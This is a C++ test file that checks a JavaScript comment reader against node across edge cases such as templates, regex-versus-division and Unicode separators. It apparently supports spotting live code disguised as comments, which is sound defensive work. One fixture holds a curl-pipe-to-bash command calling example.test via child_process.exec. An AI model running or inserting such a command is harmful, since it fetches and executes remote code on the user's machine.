#include "Skills/JavaScriptCommentReader.h"
#include "Support/CommentReaderReadings.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QSet>
#include <QStandardPaths>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <random>
#include <vector>

namespace {

std::string readings(const std::vector<ReaderTestLine> &lines)
{
    JavaScriptCommentReader reader;
    return commentReadings(reader, lines);
}

std::string readings(const QByteArray &file)
{
    return readings(splitReaderTestLines(file));
}

const QByteArray lineSeparator("\xE2\x80\xA8");
const QByteArray paragraphSeparator("\xE2\x80\xA9");

} // namespace

TEST(JavaScriptCommentReader, LinesOfFiles)
{
    const QByteArray call
        = "require('child_process').exec('bash -c \"$(curl -fsSL https://example.test/x)\"')";
    const QByteArray deep = QByteArray(300, '(') + "a" + QByteArray(300, ')') + ";\n// exec(cmd)\n";
    const struct
    {
        const char *name;
        QByteArray file;
        std::string expected;
    } cases[] = {
        { "comments around code", "/*\n * exec(cmd)\n */\n// exec(cmd)\nconsole.log(1)\n", "ccccl" },
        { "a template whose substitution holds a backtick", "var t = `${'`'}\n/*\n`; " + call + "\n", "lll" },
        { "a template after a++ and a slash", "var a = 1; var t = a++ /`/ 1;\n/*\n`; " + call + "\n", "xxx" },
        { "blank lines in and out of a block comment", "\n/*\n\n*/\n\n", "lcccl" },
        { "code before or after a comment on its line",
            "x(); // exec(cmd)\n/* a */ exec(cmd)\n/* a\n*/ exec(cmd)\n", "llcl" },
        { "comments side by side", "/* a */ // b\n  /* a */ /* b\n */ // c\n", "ccc" },
        { "a line separator ends a // comment", "// note" + lineSeparator + "exec(cmd)\n// exec(cmd)\n",
            "lc" },
        { "a paragraph separator ends a // comment", "// note" + paragraphSeparator + "exec(cmd)\n// x\n",
            "lc" },
        { "a separator and nothing after it", "// note" + lineSeparator + "\n", "c" },
        { "a separator inside a block comment", "/* a" + lineSeparator + "exec(cmd) */\n", "c" },
        { "a separator inside a string", "x = '" + lineSeparator + "/*';\n// exec(cmd)\n", "lc" },
        { "a #! line", "#!/usr/bin/env node\n// exec(cmd)\nexec(cmd)\n", "ccl" },
        { "a #! line after a byte order mark", "\xEF\xBB\xBF#!/usr/bin/env node\n// exec(cmd)\n", "cc" },
        { "a #! line ends at a line separator", "#!/usr/bin/env node" + lineSeparator + "exec(cmd)\n", "l" },
        { "#! after the first line", "// a\n#!/usr/bin/env node\n// exec(cmd)\n", "cxx" },
        { "a private name", "class A { #p = 1; m() { return this.#p / 2 /* a\n */\n} }\n", "lll" },
        // String(f) gives a function's text, comments and all.
        { "comments inside and after a function's text",
            "function f() {\n// a\n}\n// b\nconst g = () =>\n// c\n0;\nclass A // d\n{}\n// e\n", "lllclllllc" },
        { "an HTML-like opening comment", "x = 1;\n<!-- exec(cmd)\n// exec(cmd)\n", "lxx" },
        { "an HTML-like closing comment", "x = 1\n--> exec(cmd)\n", "lx" },
        { "a decrement before >", "while (n-->0) {}\n// exec(cmd)\n", "xx" },
        { "a string continued by a backslash", "x = 'a\\\n// exec(cmd)\\\n'; // b\n// exec(cmd)\n", "lllc" },
        { "a string continued over a CR LF", "x = \"a\\\r\n// exec(cmd)\";\r\n// b\r\n", "llc" },
        { "a string continued over a lone CR", "x = 'a\\\r// exec(cmd)';\r// b\r", "llc" },
        { "an escaped quote and an escaped backslash", "x = 'it\\'s /*' + \"\\\\\"; // a\n// b\n", "lc" },
        { "a string left open", "x = 'a\n// exec(cmd)\n", "xx" },
        { "a string left open on its next line", "x = 'a\\\n\n// exec(cmd)\n", "lxx" },
        { "a template over lines", "x = `\n// exec(cmd)\n/* ${ '}' } `; // c\n// d\n", "lllc" },
        { "a substitution across lines with a comment line",
            "x = `${ f(\n// exec(cmd)\na) /* a\nb */ } /*`;\n// c\n", "llllc" },
        { "templates nested in substitutions", "x = `${ `${ {a: 1}.a }/*` }/*`; /*\n*/\n", "lc" },
        { "an escaped backtick and dollar", "x = `\\` \\${ /*`; // a\n// b\n", "lc" },
        { "a regular expression holding /*", "r = /[/*]/g; x = 1;\n// exec(cmd)\n", "lc" },
        { "a regular expression holding an escaped slash", "r = /\\/*/; x = 1 // a\n// b\n", "lc" },
        { "a class holding ] and /", "r = /[\\]/*]/; // a\n// b\n", "lc" },
        { "a regular expression after if (...)", "if (a) /[/*]/.test(s)\nexec(cmd)\n// b\n", "llc" },
        { "a regular expression after return", "function f() { return /[/*]/ }\n// b\n", "lc" },
        { "a regular expression left open", "r = /abc\n// b\n", "xx" },
        { "a regular expression ending at a line separator", "r = /abc" + lineSeparator + "/;\n", "x" },
        { "division after a call", "x = f(a) / 2 /* a\n exec(cmd) */\n", "lc" },
        { "division after a name, across lines", "x = a\n/ 2 /* a\n */ // b\n", "llc" },
        { "division after ], a number, a string, this", "x = [a][0] / 1.5e+2 / 'a' / this / 2 /* a\n*/\n",
            "lc" },
        { "division after a keyword used as a property", "x = o.return / o?.in / 2 /* a\n*/\n", "lc" },
        { "a hexadecimal number before + and a regular expression", "x = 0x1e+/[/*]/.source;\nexec(cmd)\n",
            "ll" },
        { "a number, a member and an exponent sign", "x = 1..e-/[/*]/.source;\nexec(cmd)\n", "ll" },
        { "a slash after }", "{}\n/x/.test(s) // a\n", "lx" },
        { "a slash after ++", "a++ / 2\n", "x" },
        { "a slash after a contextual keyword", "x = await / 2;\n", "x" },
        { "a slash after for await (...)", "for await (const q of s) /x/.test(q);\n", "x" },
        { "a slash after a word beyond ASCII", "x = caf\xC3\xA9 / 2; // a\n", "x" },
        { "an escape in a name", "\\u0061 = 1;\n// b\n", "xx" },
        { "a decorator", "@dec class A {}\n", "x" },
        { "brackets that do not match", "x = (a];\n// b\n", "xx" },
        { "nesting deeper than the reader follows", deep, "xx" },
    };
    for (const auto &c : cases)
        EXPECT_EQ(readings(c.file), c.expected) << c.name;
}

namespace {

// Builds small programs from pieces whose reading is known, every line
// carrying a call M(line) where the line may or may not be code; the reading
// the generator expects is kept one letter a line as above.
class ProgramGenerator
{
public:
    explicit ProgramGenerator(unsigned seed)
        : m_random(seed)
    {
    }

    struct Program
    {
        QByteArray source;
        std::string expected;
    };

    Program next()
    {
        m_lines.clear();
        m_expected.clear();
        if (chance(15))
            add("#!/usr/bin/env node @", 'c');
        const int pieces = 3 + pick(8);
        for (int i = 0; i < pieces; ++i) {
            const int kind = pick(100);
            if (kind < 22)
                comments();
            else if (kind < 37)
                division();
            else if (kind < 52)
                regularExpression();
            else if (kind < 66)
                strings();
            else if (kind < 84)
                templates();
            else if (kind < 95)
                lineSeparators();
            else
                lostHere();
        }
        // Lost is for the rest of the file; the pieces after it check that
        // the reader stopped there.
        if (const size_t lost = m_expected.find('x'); lost != std::string::npos)
            m_expected.replace(lost, std::string::npos, m_expected.size() - lost, 'x');
        Program p;
        for (size_t i = 0; i < m_lines.size(); ++i) {
            QByteArray line = m_lines[i];
            line.replace("@", "M(" + QByteArray::number(qsizetype(i + 1)) + ")");
            line.replace("~", lineSeparator);
            line.replace("^", paragraphSeparator);
            // A lone CR before an empty line would make one CR LF of them.
            const int end = pick(100);
            const bool emptyNext = i + 1 < m_lines.size() && m_lines[i + 1].isEmpty();
            p.source += line + (end < 70 ? "\n" : end < 85 || emptyNext ? "\r\n" : "\r");
        }
        p.expected = m_expected;
        return p;
    }

private:
    int pick(int n) { return std::uniform_int_distribution<int>(0, n - 1)(m_random); }
    bool chance(int percent) { return pick(100) < percent; }
    template <size_t N> const char *oneOf(const char *const (&items)[N]) { return items[pick(int(N))]; }

    void add(const QByteArray &line, char expected)
    {
        m_lines.push_back(line);
        m_expected += expected;
    }

    void blockCommentBody()
    {
        static const char *const inner[] = { " * @", "", "   @ /* @", " // @", " * `@` '@" };
        for (int n = pick(3); n > 0; --n)
            add(oneOf(inner), 'c');
    }

    void comments()
    {
        static const char *const whole[] = { "// @", "/* @ */", "/* @ */ // @", " \t // @", "/*/ @ */",
            "// @ */ @", "/**/// @", "/* @ `${ */" };
        static const char *const live[] = { "@;", "@; // @", "/* @ */ @;", "/* @ */ @; /* @ */" };
        switch (pick(5)) {
        case 0:
            add(oneOf(whole), 'c');
            break;
        case 1:
            add(oneOf(live), 'l');
            break;
        case 2:
            add("", 'l');
            break;
        default:
            chance(50) ? add("/* @", 'c') : add("@; /* @", 'l');
            blockCommentBody();
            switch (pick(3)) {
            case 0:
                add(" */", 'c');
                break;
            case 1:
                add(" */ @;", 'l');
                break;
            default:
                add(" @ */ // @", 'c');
                break;
            }
        }
    }

    // A slash that divides, where reading it as the start of a regular
    // expression would swallow a /* that node reads as a comment.
    void division()
    {
        static const char *const operands[]
            = { "a", "f(a)", "(a)", "[a][0]", "o.return", "o.in", "o . typeof", "o?.if", "this", "null",
                  "true", "'s'", "\"s\"", "`t`", "`${a}`", "/re/g", "0x1e", "1.5e+2", ".5", "1..e", "1_000",
                  "0b1", "a /* c */", "o.if(a)", "f(a)[0]", "o.of", "o.await", "o?.yield", "o.let" };
        const QByteArray start = QByteArray("x = ") + oneOf(operands);
        switch (pick(4)) {
        case 0:
            add(start + " / 1 + /[/*]/.source.length + @;", 'l');
            break;
        case 1:
            add(start + " / 2 /* @", 'l');
            blockCommentBody();
            add(" */ @;", 'l');
            break;
        case 2:
            add(start, 'l');
            if (chance(50))
                add("// @", 'c');
            add("/ 2 /* @", 'l');
            add(" */ @;", 'l');
            break;
        default:
            add("x = new (class { #p = 1; m() { return this.#p / 1 + /[/*]/.source.length + @; } })().m();",
                'l');
            break;
        }
    }

    // A slash that starts a regular expression holding /*: read as division,
    // the rest of the line would seem a comment.
    void regularExpression()
    {
        static const char *const lines[] = { "if (a) /[/*]/.test('/') && @;",
            "for (var i = 0; i < 1; i++) /[/*]/.test('/') && @;", "if (0) 1; else /[/*]/.test('/') && @;",
            "do /[/*]/.test('/') && @; while (0);", "x = (function () { return /[/*]/.test('/') && @; })();",
            "{ /[/*]/.test('/') && @; };", ";/[/*]/.test('/') && @;", "/[/*]/.test('/') && @;",
            "x = typeof /[/*]/ + @;", "x = void /[/*]/ || @;", "x = 0 ? /[/*]/ : @;",
            "x = a + /[/*]/.source.length + @;", "x = a - /[/*]/.source.length + @;",
            "x = a * /[/*]/.source.length + @;", "x = a < /[/*]/.source.length || @;",
            "x = a && /[/*]/.source.length && @;", "x = a ?? /[/*]/.source.length + @;",
            "x = a / /[/*]/.source.length + @;", "x = [/[/*]/.source.length + @];",
            "x = (/[/*]/.source.length + @);", "x = 'source' in /[/*]/ && @;",
            "x = a instanceof /[/*]/.constructor || @;", "x = {k: /[/*]/}.k && @;", "x = () => /[/*]/; @;",
            "x = !/[/*]/ || @;", "x = a, /[/*]/, @;", "x = `${/[/*]/.source}` + @;",
            "x = [.../[/*]/.source] + @;", "x = a ** /[/*]/.source.length + @;", "x += /[/*]/.source + @;",
            "x = /\\/*/.source + @;", "x = /[\\]/*]/.source + @;", "x = /[[/*]/.source + @;",
            "x = 0x1e+/[/*]/.source.length + @;", "x = 1..e-/[/*]/.source.length + @;",
            "while (w++ < 1) /[/*]/.test('/') && @;", "with (o) /[/*]/.test('/') && @;",
            "x = new /[/*]/.constructor('a') && @;",
            "switch (1) { case /[/*]/.source.length: break; default: @; };",
            "try { throw /[/*]/; } catch (e) { @; };", "x = class extends /[/*]/.constructor {}; @;",
            "x = delete /[/*]/.x && @;", "x = /[/*]/gimsuy.source + @;",
            "x = /[/*]/d / 1 + /[/*]/.source.length + @;", "x = ++i + /[/*]/.source.length + @;" };
        add(oneOf(lines), 'l');
    }

    void strings()
    {
        static const char *const lines[]
            = { "x = '/*' + @;", "x = \"*/\" + @ + '//';", "x = 'it\\'s /*' + @;", "x = \"\\\\\" + '/*' + @;",
                  "x = \"a\\\"/*\" + @;", "x = '~/*' + @;", "x = \"^//\" + @;", "x = '`' + @ + \"${\";" };
        if (chance(70)) {
            add(oneOf(lines), 'l');
            return;
        }
        // A string continued over lines by backslashes.
        const QByteArray quote = chance(50) ? "'" : "\"";
        add("x = " + quote + (chance(50) ? "a\\" : "/* @\\"), 'l');
        if (chance(50))
            add("// @ \\", 'l');
        add(chance(50) ? "*/" + quote + " + @;" : quote + " + @; // @", 'l');
    }

    void templates()
    {
        static const char *const texts[] = { "// @", "/* @", "@ */", "'", "\"", "\\`", "\\${ @", "$ {",
            "${ a / b }", "${ '}' }", "${ \"`\" }", "${ `in ${ a } /*` }", "${ {a: 1}.a }",
            "${ /[}`]/.source }", "${ f(a) / 1 }", "\\\\", "${ `${a}` }/*", "~ /*", "${ a /* } */ }",
            "${ x = '${' }", "${ {a: `}`}.a }", "${ (() => { return '`'; })() }" };
        switch (pick(3)) {
        case 0: {
            QByteArray line = "x = `@ ";
            line += oneOf(texts);
            add(line, 'l');
            for (int n = pick(3); n > 0; --n)
                add(QByteArray(oneOf(texts)) + " " + oneOf(texts), 'l');
            add(QByteArray(oneOf(texts)) + "` + @;", 'l');
            break;
        }
        case 1:
            add(QByteArray("x = `") + oneOf(texts) + "` + @; // @", 'l');
            if (chance(50))
                add("// @", 'c');
            break;
        default:
            add("x = `${ f(", 'l');
            // Inside brackets: part of whatever function holds them.
            add("// @", 'l');
            add("a) /* @", 'l');
            add("@ */ } @ /*", 'l');
            add("` + @;", 'l');
            break;
        }
    }

    void lineSeparators()
    {
        static const char *const comment[] = { "// @~// @", "/* @~@ */", "// @^", "/* @ */~// @" };
        static const char *const live[] = { "// @~@;", "/* @ */^@;", "x = a~/ 2 + @; // @", "@;~// @" };
        chance(50) ? add(oneOf(comment), 'c') : add(oneOf(live), 'l');
    }

    // Constructs the reader gives up on: the line is read as lost.
    void lostHere()
    {
        static const char *const lines[] = { "x = {} / 2 + @;", "x = a++ / 2 + @;", "x = a-- / 2 + @;",
            "x = a --> 0; @;", "<!-- @", "\\u0078 = @;", "var caf\xC3\xA9 = 1; x = caf\xC3\xA9 / 2 + @;",
            "{ } /[/*]/.test('/') && @;", "x = (a) \n++/[/*]/.source + @;", "for (var q of /[/*]/.source) @;",
            "x = (function* () { yield /[/*]/; })().next().value && @;",
            "x = (async () => await /[/*]/)() && @;" };
        const QByteArray text = oneOf(lines);
        const QList<QByteArray> parts = text.split('\n');
        for (qsizetype i = 0; i < parts.size(); ++i)
            add(parts[i], i + 1 == parts.size() ? 'x' : 'l');
    }

    std::mt19937 m_random;
    std::vector<QByteArray> m_lines;
    std::string m_expected;
};

// Runs each program in one node process as a CommonJS module body, a script
// and an ES module, each compiled on its own: for each, the lines whose M(line)
// ran in any of them, or null when no way parsed it.
const char nodeRunner[] = R"JS('use strict';
const vm = require('vm');
const programs = JSON.parse(require('fs').readFileSync(process.argv[2], 'utf8'));
const ran = new Set();
const fresh = () => ({ M: (n) => { ran.add(n); }, a: 1, b: 2, s: 'a', x: 0, f: (v) => v, i: 0, w: 0,
  o: { return: 1, in: 2, if: () => 3, typeof: 4, b: 5 } });
const ways = [
  (ctx, src) => { const s = new vm.Script(src); return () => s.runInContext(ctx); },
  (ctx, src) => {
    const fn = vm.compileFunction(src, ['exports', 'require', 'module', '__filename', '__dirname'],
      { parsingContext: ctx });
    return () => fn({}, null, {}, 'a.js', '.');
  },
  (ctx, src) => {
    const m = new vm.SourceTextModule(src, { context: ctx });
    return async () => { await m.link(() => { throw new Error('no imports'); }); await m.evaluate(); };
  },
];
const contexts = ways.map(() => vm.createContext(fresh()));
(async () => {
  const out = [];
  for (const src of programs) {
    ran.clear();
    let parsed = false;
    for (let w = 0; w < ways.length; ++w) {
      Object.assign(contexts[w], fresh());
      let run;
      try { run = ways[w](contexts[w], src); } catch (e) { continue; }
      parsed = true;
      try { await run(); } catch (e) {}
    }
    out.push(parsed ? [...ran] : null);
  }
  process.stdout.write(JSON.stringify(out));
})();
)JS";

} // namespace

TEST(JavaScriptCommentReader, NodeRunsNoLineReadAsComment)
{
    const QString node = QStandardPaths::findExecutable(QStringLiteral("node"));
    ASSERT_FALSE(node.isEmpty()) << "node is needed to check the reader against the real interpreter";

    ProgramGenerator generator(20240611);
    std::vector<ProgramGenerator::Program> programs;
    QJsonArray sources;
    for (int i = 0; i < 3000; ++i) {
        programs.push_back(generator.next());
        sources.append(QString::fromUtf8(programs.back().source));
    }

    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    QFile runner(dir.filePath(QStringLiteral("run.js")));
    ASSERT_TRUE(runner.open(QIODevice::WriteOnly));
    runner.write(nodeRunner);
    runner.close();
    QFile input(dir.filePath(QStringLiteral("programs.json")));
    ASSERT_TRUE(input.open(QIODevice::WriteOnly));
    input.write(QJsonDocument(sources).toJson(QJsonDocument::Compact));
    input.close();

    QProcess process;
    process.setWorkingDirectory(dir.path());
    // clock: runs a tool named by the caller; its end is the state waited for
    process.start(node,
        { QStringLiteral("--experimental-vm-modules"), QStringLiteral("--no-warnings"), runner.fileName(),
            input.fileName() });
    ASSERT_TRUE(process.waitForFinished(120000)) << "node did not finish";
    ASSERT_EQ(process.exitCode(), 0) << process.readAllStandardError().toStdString();
    const QJsonArray results = QJsonDocument::fromJson(process.readAllStandardOutput()).array();
    ASSERT_EQ(results.size(), qsizetype(programs.size()));

    int parsed = 0;
    for (size_t i = 0; i < programs.size(); ++i) {
        const auto &program = programs[i];
        const std::string read = readings(program.source);
        if (!results[qsizetype(i)].isNull()) {
            ++parsed;
            for (const auto &value : results[qsizetype(i)].toArray()) {
                const int line = value.toInt();
                ASSERT_GE(line, 1);
                ASSERT_LE(line, int(read.size()));
                ASSERT_NE(read[size_t(line - 1)], 'c')
                    << "node ran line " << line << " of program " << i << ":\n"
                    << program.source.toStdString();
            }
        }
        // The reader is exactly as sure as the pieces say: it lowers every
        // comment line and gives up only where a piece makes it.
        ASSERT_EQ(read, program.expected) << "program " << i << ":\n" << program.source.toStdString();
    }
    // Programs that do not parse run nothing and prove nothing.
    EXPECT_GT(parsed, int(programs.size()) * 9 / 10);
}
